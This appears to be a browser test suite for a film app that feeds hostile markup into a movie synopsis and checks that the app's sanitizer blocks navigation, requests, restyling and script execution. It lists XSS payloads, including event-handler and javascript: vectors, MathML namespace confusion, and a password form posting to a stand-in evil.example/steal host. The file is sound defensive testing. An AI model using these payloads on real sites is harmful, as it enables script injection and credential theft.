// Hostile markup in the service's texts, tapped all over in the real browser: nothing navigates, posts, restyles or loads.
import type { Page, Request } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, test } from 'vitest';
import { openApp, phone, useServiceAndBrowser } from './harness.js';

/**
 * Runs one shared page against a film reply that is rewritten on its way to the app, and compares
 * the app before and after a payload is shown. showSynopsis stores a text in the module's synopsis
 * variable and then opens a film; the route handler set up in beforeAll reads that variable when
 * the reply passes through, so it must be set before the tap. The request listener fills
 * strayRequests, which a payload case empties after taking its baseline. The cases follow one
 * another on the same page without a reload, so what one leaves behind is the next one's starting
 * point.
 */
const env = useServiceAndBrowser();
let page: Page;
/** What the film detail's synopsis holds in the next reply. */
let synopsis = '';
/** Requests of the app's own page that leave the service, and every request that is not a GET. */
const strayRequests: string[] = [];

const outside = 'https://evil.example';
/**
 * A payload whose script runs leaves this property on window. Nothing here removes it again, so on
 * a page that is not reloaded the later cases would fail along with the one that ran.
 */
const ran = 'window.__fromService = 1';

beforeAll(async () => {
  // The route sits on the context, not on the page, because pages opened by links share the
  // context and must get the empty answer too.
  const context = await env.browser.newContext(phone);
  // Pages opened beside the app may go anywhere; they get an empty page instead of the network.
  await context.route(`${outside}/**`, (route) =>
    route.fulfill({ contentType: 'text/plain', body: '' }),
  );
  page = await context.newPage();
  await openApp(page, env.service.url);
  // The handler closes new pages without waiting for them. The last test can still ask such a page
  // for its address afterwards.
  context.on('page', (beside) => {
    if (beside !== page) void beside.close();
  });
  // Attached after openApp, so the requests of the first load are not recorded, and attached to
  // the page, so requests of pages opened beside it do not count.
  page.on('request', (request: Request) => {
    if (!request.url().startsWith(env.service.url) || request.method() !== 'GET') {
      strayRequests.push(`${request.method()} ${request.url()}`);
    }
  });
  // The reply is JSONP, so the JSON lies between the first opening and the last closing
  // parenthesis. From cb({"Titel":"A (B)"}); the slice gives {"Titel":"A (B)"}, because
  // lastIndexOf skips the parentheses inside the title.
  await page.route('**/json/showMovie/**', async (route) => {
    const response = await route.fetch();
    const text = await response.text();
    const film = JSON.parse(text.slice(text.indexOf('(') + 1, text.lastIndexOf(')')));
    // The wrapper must call the function this very request names; another name would leave the app
    // without its answer.
    const callback = new URL(route.request().url()).searchParams.get('jsoncallback');
    const hostile = { ...film, Inhalt: synopsis };
    // Passing the fetched response keeps its status and headers, while the body is replaced.
    await route.fulfill({ response, body: `${callback}(${JSON.stringify(hostile)});` });
  });
});
afterAll(async () => {
  await page.context().close();
});

/** A few computed styles of the app's own elements, to see whether a text restyled them. */
function appLook(): Promise<string[]> {
  return page.evaluate(() =>
    [
      'body',
      'section.screen:not([hidden]) header',
      'section.screen:not([hidden]) .screen-title',
      '#loader',
    ]
      .map((selector) => document.querySelector(selector))
      .map((element) => {
        // An absent element becomes a word instead of an error, so one that vanishes or appears
        // also shows up as a difference between two looks.
        if (!element) return 'missing';
        const style = getComputedStyle(element);
        return [style.display, style.backgroundColor, style.color, style.fontSize].join(' ');
      }),
  );
}

/** Opens a film from the start screen with `text` as its synopsis and shows the "Inhalt" tab. */
async function showSynopsis(text: string): Promise<void> {
  synopsis = text;
  // After an earlier call the film detail is still open, and the covers tapped below belong to the
  // start screen.
  if (!(await page.locator('#start').isVisible())) await page.locator('#back_button').tap();
  const cover = page.locator('#content_film .cover a').first();
  await cover.waitFor();
  // The wait is registered before the tap, since a quick reply could otherwise pass unnoticed and
  // leave the wait to time out.
  const film = page.waitForResponse((response) => response.url().includes('/json/showMovie/'));
  await cover.tap();
  await film;
  await page.locator('#movie_detail .header-tabs .tab', { hasText: 'Inhalt' }).tap();
  // Waits for attached instead of visible: a payload may leave an empty synopsis without a box,
  // which would not count as visible.
  await page.locator('#content_film_detail:not([hidden]) .synopsis').waitFor({ state: 'attached' });
}

/**
 * Pairs of a case name, which fills the %s of the test title, and the markup put into the
 * synopsis.
 */
const hostilePayloads: Array<[string, string]> = [
  ['an SVG link', `<svg><a href="${outside}/svg"><text y="20">SVG-Link</text></a></svg>`],
  [
    'an SVG xlink',
    `<svg><a xlink:href="${outside}/xlink"><rect width="300" height="40"/></a></svg>`,
  ],
  [
    'an image map area',
    `<img usemap="#karte" src="${outside}/map.png" width="300" height="60"><map name="karte"><area shape="rect" coords="0,0,300,60" href="${outside}/area"></map>`,
  ],
  [
    'a login form',
    `<form action="${outside}/steal" method="post"><input type="password" name="pw" value="geheim"><button>Anmelden</button><input type="submit" value="Los"></form>`,
  ],
  [
    'a button with a form action',
    `<button formaction="${outside}/steal" formmethod="post">Senden</button>`,
  ],
  [
    'a style element',
    '<style>body, header { display: none !important; background: red !important; }</style>Text',
  ],
  [
    'a style attribute',
    `<p style="position:fixed;inset:0;background:red;background-image:url(${outside}/bg.png)">Text</p>`,
  ],
  ['a class of the app', '<p class="screen-title ui-loader">Text</p>'],
  ['an id of the app', '<p id="loader">Text</p><b id="app">Text</b><img name="getElementById">'],
  ['an image', `<img src="${outside}/pixel.png">`],
  ['a source set', `<img srcset="${outside}/a.png 1x, ${outside}/b.png 2x">`],
  ['a picture', `<picture><source srcset="${outside}/p.png"><img></picture>`],
  ['an SVG image', `<svg><image href="${outside}/svg.png" width="10" height="10"/></svg>`],
  ['a video', `<video src="${outside}/v.webm" poster="${outside}/poster.png" autoplay></video>`],
  ['a frame', `<iframe src="${outside}/frame"></iframe>`],
  [
    'an object and an embed',
    `<object data="${outside}/o.swf"></object><embed src="${outside}/e.swf">`,
  ],
  ['a stylesheet link', `<link rel="stylesheet" href="${outside}/s.css">`],
  ['a base address', `<base href="${outside}/"><a href="relativ">Relativ</a>`],
  ['a refresh', `<meta http-equiv="refresh" content="0;url=${outside}/refresh">`],
  [
    'a link that replaces the app',
    `<a href="${outside}/top" target="_top">Weiter</a><a href="${outside}/self" target="_self">Hier</a>`,
  ],
  [
    'a script link',
    `<a href="javascript:${ran}">Link</a><a href="&#106;avascript:${ran}">Link</a>`,
  ],
  ['a data link', '<a href="data:text/html,<script>parent.__fromService=1</script>">Daten</a>'],
  ['an error handler', `<img src=x onerror="${ran}"><svg onload="${ran}"></svg>`],
  ['a toggle handler', `<details open ontoggle="${ran}"><summary>Mehr</summary>Text</details>`],
  ['a focus handler', `<input autofocus onfocus="${ran}">`],
  [
    'a script',
    `<script>${ran}</script><noscript><p title="</noscript><img src=x onerror=${ran}>">`,
  ],
  [
    'MathML namespace confusion',
    `<form><math><mtext></form><form><mglyph><style></math><img src onerror="${ran}">`,
  ],
  [
    'a template',
    `<template><img src=x onerror="${ran}"></template><math><mi><a href="${outside}/math">M</a></mi></math>`,
  ],
];

describe('hostile markup in a synopsis', () => {
  test.each(hostilePayloads)('%s does nothing to the app', async (_case, payload) => {
    // The baseline is taken with a plain text on the same screen and tab, so that a later
    // difference in look, address or stylesheet count comes from the payload.
    await showSynopsis('Harmlos');
    const look = await appLook();
    const appUrl = page.url();
    const stylesheets = await page.evaluate(() => document.styleSheets.length);
    // Emptied in place, because the request listener holds on to this same array.
    strayRequests.length = 0;

    await showSynopsis(payload);
    await page.evaluate(() => {
      for (const element of Array.from(
        document.querySelectorAll('#content_film_detail .synopsis *'),
      )) {
        // A dispatched click reaches elements that are covered or have no size, where a tap would
        // wait for them to become visible. Links and submit buttons still act on it.
        element.dispatchEvent(new MouseEvent('click', { bubbles: true, cancelable: true }));
        if (element instanceof HTMLElement) element.focus();
      }
    });
    // Refreshes, error handlers and image loads act after the markup is inserted, so they get a
    // moment to show before the checks.
    await page.waitForTimeout(300);

    expect(page.url()).toBe(appUrl);
    expect(strayRequests).toEqual([]);
    expect(await appLook()).toEqual(look);
    expect(await page.evaluate(() => document.styleSheets.length)).toBe(stylesheets);
    expect(await page.evaluate(() => '__fromService' in window)).toBe(false);
    // Looks at what is left in the document, not at effects: a style, id, class, src or handler
    // attribute that stayed fails here even if it did nothing. With no elements left the list is
    // empty and passes.
    const attributes = await page
      .locator('#content_film_detail .synopsis *')
      .evaluateAll((elements) => elements.flatMap((element) => element.getAttributeNames()));
    expect(attributes.filter((name) => !['href', 'target', 'rel'].includes(name))).toEqual([]);
  });

  test('the formatting the service uses stays, and a web link opens beside the app', async () => {
    await showSynopsis(
      `<p>Ein <b>später</b> <i>Film</i><br><em>neu</em> <strong>jetzt</strong> <u>hier</u></p><ul><li>eins</li></ul><ol><li>zwei</li></ol><a href="${outside}/seite">Seite</a>`,
    );
    const html = await page.locator('#content_film_detail .synopsis').innerHTML();
    for (const tag of ['p', 'b', 'i', 'br', 'em', 'strong', 'u', 'ul', 'ol', 'li']) {
      // The bare tag must appear, so an attribute added to it would fail the check. The closing
      // bracket also keeps <br> from passing for <b>.
      expect(html).toContain(`<${tag}>`);
    }
    const appUrl = page.url();
    const beside = page.context().waitForEvent('page');
    await page.locator('#content_film_detail a', { hasText: 'Seite' }).tap();
    expect((await beside).url()).toBe(`${outside}/seite`);
    expect(page.url()).toBe(appUrl);
  });
});
